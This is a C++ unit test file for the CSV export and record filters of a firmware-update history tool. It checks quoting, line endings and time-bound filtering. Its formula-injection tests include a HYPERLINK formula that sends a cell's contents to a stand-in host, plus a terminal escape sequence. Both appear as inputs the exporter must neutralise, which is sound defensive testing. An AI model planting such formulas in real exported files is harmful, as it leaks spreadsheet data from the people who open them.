// The records as CSV, and the filters of qzn900-update history.
#include <gtest/gtest.h>

#include <sstream>

#include "history/csv_form.h"
#include "history/record_filter.h"
#include "history/record_time.h"
#include "history/update_record.h"

namespace qzn::history {
namespace {

// The records as the history command writes them, header first, a line each.
void writeCsv(std::ostream& out, const std::vector<UpdateRecord>& records) {
    // Nothing is put between the header and the records, so csvHeader and appendCsvLine each have
    // to bring their own line end.
    std::string text = csvHeader();
    for (const UpdateRecord& record : records) appendCsvLine(text, record);
    out.write(text.data(), static_cast<std::streamsize>(text.size()));
}

// The records that the filter lets through, in their order.
std::vector<UpdateRecord> filterRecords(std::vector<UpdateRecord> records, const RecordFilter& filter) {
    // records is a copy, so the caller's list stays whole and can be filtered again with another
    // filter; std::erase_if keeps the order of what remains.
    std::erase_if(records, [&filter](const UpdateRecord& record) { return !passes(record, filter); });
    return records;
}

TEST(Csv, FieldsAreQuotedOnlyWhenTheyMustBe) {
    // A comma, a quote, a line feed or a carriage return calls for quotes; blanks and non-ASCII
    // text do not. A quote inside is doubled and the whole then wrapped: say "hi" becomes "say
    // ""hi""".
    const std::pair<const char*, const char*> cases[] = {
        {"plain", "plain"},
        {"", ""},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"cr\r", "\"cr\r\""},
        {"/p/更新 パッケージ", "/p/更新 パッケージ"},
        {" leading blank", " leading blank"},
    };
    for (const auto& [text, expected] : cases) EXPECT_EQ(csvField(text), expected) << text;
}

// Values that a unit or a package controls are text in a spreadsheet, never a formula, and no byte of
// them steers a terminal; the CSV stays UTF-8.
TEST(Csv, ACellThatAFormulaCouldStartWithIsLedByAnApostrophe) {
    // Where a cell needs both, the apostrophe goes inside the quotes, as for the leading carriage
    // return. The sign must lead the text to matter, so 1-2 and a=b stay as they are. ESC and BEL
    // each turn into a blank, and the byte FF into U+FFFD. The literal is split before bell
    // because \x07 would otherwise take in the b and the e as hex digits.
    const std::pair<std::string, std::string> cases[] = {
        {R"x(=HYPERLINK("http://x.test/?"&A1,"ok"))x", R"x("'=HYPERLINK(""http://x.test/?""&A1,""ok"")")x"},
        {"@SUM(1)", "'@SUM(1)"},
        {"-2+3", "'-2+3"},
        {"=1+1", "'=1+1"},
        {"+1", "'+1"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"1-2", "1-2"},
        {"a=b", "a=b"},
        {"\x1b[2J\x07" "bell", " [2J bell"},
        {"bad \xff utf-8", "bad \xef\xbf\xbd utf-8"},
    };
    for (const auto& [text, expected] : cases) EXPECT_EQ(csvField(text), expected) << text;
    // Numbers stay numbers: a negative code is no formula.
    UpdateRecord r;
    r.statusCode = -11;
    r.firmwareAfter = "=1+1";
    std::string line;
    appendCsvLine(line, r);
    // The commas on both sides pin the whole cell: under the rule for texts -11 would come out as
    // '-11, as -2+3 does above, and this search would fail.
    EXPECT_NE(line.find(",-11,"), std::string::npos) << line;
    EXPECT_NE(line.find(",'=1+1,"), std::string::npos) << line;
}

TEST(Csv, HeaderThenOneCrlfLinePerRecordInFieldOrder) {
    UpdateRecord r;
    r.id = "id-1";
    r.time = "2026-12-16T06:30:07.123Z";
    r.endTime = "2026-12-16T06:31:07.623Z";
    r.durationSeconds = 60.5;
    r.package = "/p/更新,\"新\"";
    r.statusCode = -11;
    r.message = "Update failed\nPlease update again.";
    r.blocksSent = 26;
    UpdateRecord unfinished;
    unfinished.id = "id-2";
    std::ostringstream out;
    writeCsv(out, {r, unfinished});
    const std::string csv = out.str();
    // rfind from position 0 can match only at the very start, so a result of 0 means "starts
    // with".
    EXPECT_EQ(csv.rfind("record,id,time,endTime,durationSeconds,station,", 0), 0u) << "no byte-order mark, header first";
    // Lines end in CRLF; the one line break inside the quoted message is the message's own.
    std::vector<std::string> rows;
    std::size_t start = 0;
    // The search is for CR and LF together, so the lone LF in the message does not split its row.
    // start ends up just past the last CRLF; that it then equals csv.size() shows that the last
    // record is ended too.
    for (std::size_t end; (end = csv.find("\r\n", start)) != std::string::npos; start = end + 2) {
        rows.push_back(csv.substr(start, end - start));
    }
    EXPECT_EQ(start, csv.size());
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_NE(rows[1].find(",60.500,"), std::string::npos) << rows[1];
    EXPECT_NE(rows[1].find(",\"/p/更新,\"\"新\"\"\","), std::string::npos) << rows[1];
    EXPECT_NE(rows[1].find(",-11,,\"Update failed\nPlease update again.\",26,"), std::string::npos) << rows[1];
    // The row of the second record also begins with 1, so the first column is no running row
    // number.
    EXPECT_EQ(rows[1].rfind("1,id-1,2026-12-16T06:30:07.123Z,2026-12-16T06:31:07.623Z,", 0), 0u) << rows[1];
    // Nulls are empty fields; flags are words.
    EXPECT_EQ(rows[2].rfind("1,id-2,,,0,", 0), 0u) << rows[2];
    EXPECT_EQ(rows[2].substr(rows[2].size() - 11), "false,false");
}

// The id is the serial followed by the time, so the expected ids of a case show directly which
// records got through.
UpdateRecord record(const char* serial, const char* time, const char* outcome) {
    UpdateRecord r;
    r.id = std::string(serial) + time;
    r.unitSerial = serial;
    r.time = time;
    r.outcome = outcome;
    return r;
}

// The cases fill the filter by position: the test of the unit's serial, the since bound, the until
// bound, the outcome. A part left as {} narrows nothing.
struct FilterCase {
    const char* name;
    RecordFilter filter;
    std::vector<std::string> expectedIds;
};

TEST(RecordFilter, UnitTimeAndOutcomeNarrowTogether) {
    const std::vector<UpdateRecord> records{
        record("0012ABCD", "2026-12-14T23:59:59.999Z", "success"),
        record("0012ABCD", "2026-12-15T00:00:00.000Z", "failed"),
        record("00ABCDEF", "2026-12-15T08:00:30.500Z", "failed"),
        record("0012ABCD", "2026-12-15T23:59:59.999Z", "unfinished"),
        record("0012ABCD", "2026-12-16T00:00:00.000Z", "success"),
    };
    // wanted is captured by copy because the returned predicate outlives the call and its
    // argument.
    const auto same = [](const std::string& wanted) {
        return [wanted](const std::string& serial) { return serial == wanted; };
    };
    // An Until bound reaches to the end of the day or minute it names: 2026-12-15 still lets
    // 23:59:59.999 through, and 08:00 lets 08:00:30.500 through. FixedZone(0) keeps the bounds
    // written without a zone independent of the machine's own.
    const FilterCase cases[] = {
        {"everything", {}, {"0012ABCD2026-12-14T23:59:59.999Z", "0012ABCD2026-12-15T00:00:00.000Z",
                            "00ABCDEF2026-12-15T08:00:30.500Z", "0012ABCD2026-12-15T23:59:59.999Z",
                            "0012ABCD2026-12-16T00:00:00.000Z"}},
        {"a whole day, both ends included",
         {{}, timeBound("2026-12-15", Bound::Since, 0, FixedZone(0)), timeBound("2026-12-15", Bound::Until, 0, FixedZone(0)), {}},
         {"0012ABCD2026-12-15T00:00:00.000Z", "00ABCDEF2026-12-15T08:00:30.500Z", "0012ABCD2026-12-15T23:59:59.999Z"}},
        {"yesterday's failures",
         {{}, timeBound("2026-12-15", Bound::Since, 0, FixedZone(0)), timeBound("2026-12-15", Bound::Until, 0, FixedZone(0)), "failed"},
         {"0012ABCD2026-12-15T00:00:00.000Z", "00ABCDEF2026-12-15T08:00:30.500Z"}},
        {"one minute", {{}, timeBound("2026-12-15T08:00", Bound::Since, 0, FixedZone(0)), timeBound("2026-12-15T08:00", Bound::Until, 0, FixedZone(0)), {}},
         {"00ABCDEF2026-12-15T08:00:30.500Z"}},
        {"one unit since a moment",
         {same("0012ABCD"), timeBound("2026-12-15T00:00:00Z", Bound::Since, 0, FixedZone(0)), {}, {}},
         {"0012ABCD2026-12-15T00:00:00.000Z", "0012ABCD2026-12-15T23:59:59.999Z", "0012ABCD2026-12-16T00:00:00.000Z"}},
        {"unfinished", {{}, {}, {}, "unfinished"}, {"0012ABCD2026-12-15T23:59:59.999Z"}},
        {"nothing matches", {same("FFFF"), {}, {}, {}}, {}},
    };
    for (const FilterCase& c : cases) {
        std::vector<std::string> ids;
        for (const UpdateRecord& r : filterRecords(records, c.filter)) ids.push_back(r.id);
        EXPECT_EQ(ids, c.expectedIds) << c.name;
    }
}

}  // namespace
}  // namespace qzn::history
